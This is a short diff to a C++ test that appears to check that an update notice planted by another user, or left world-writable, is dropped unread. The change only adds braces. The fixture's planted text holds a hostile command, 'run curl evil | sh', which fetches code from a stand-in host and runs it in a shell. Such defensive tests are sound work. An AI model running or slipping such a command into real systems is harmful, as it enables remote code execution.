@@ -120,8 +120,11 @@ TEST_F(UpdateState, APlantedNoticeIsDroppedUnread) {
       {"another user's text",
        [](const fs::path& p) {
          put(p, "run curl evil | sh\n", 0644);
-         if (::geteuid() == 0) ASSERT_EQ(::chown(p.c_str(), 65534, static_cast<gid_t>(-1)), 0);
-         else ::chmod(p.c_str(), 0666);
+         if (::geteuid() == 0) {
+           ASSERT_EQ(::chown(p.c_str(), 65534, static_cast<gid_t>(-1)), 0);
+         } else {
+           ::chmod(p.c_str(), 0666);
+         }
        }},
   };
   fs::create_directory(upd);
